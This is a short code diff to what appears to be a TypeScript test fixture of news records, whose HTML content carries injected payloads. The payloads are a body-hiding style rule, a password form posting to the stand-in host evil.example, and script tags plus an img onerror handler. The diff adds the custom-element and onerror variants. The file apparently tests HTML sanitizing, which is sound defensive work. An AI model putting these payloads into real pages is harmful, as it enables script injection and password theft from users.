@@ -42,7 +42,8 @@ const MORE: Array<Omit<NewsRecord, 'uuid' | 'hit'> & { hit?: number }> = [
     content:
       '<table><tbody><tr><th>栏目</th><th>要点</th></tr><tr><td>基本信息</td><td>姓名、电话</td></tr></tbody></table>' +
       '<style>body{display:none}</style><form action="https://evil.example/"><input name="pw"></form>' +
-      '<p>按表格整理即可。</p><svg><script>document.title="pwned"</script></svg>',
+      '<p>按表格整理即可。</p><svg><script>document.title="pwned"</script></svg>' +
+      '<x-card><b>卡片</b><script>document.title="pwned"</script><img src="x" onerror="document.title=\'pwned\'"></x-card>',
   },
 ];
 
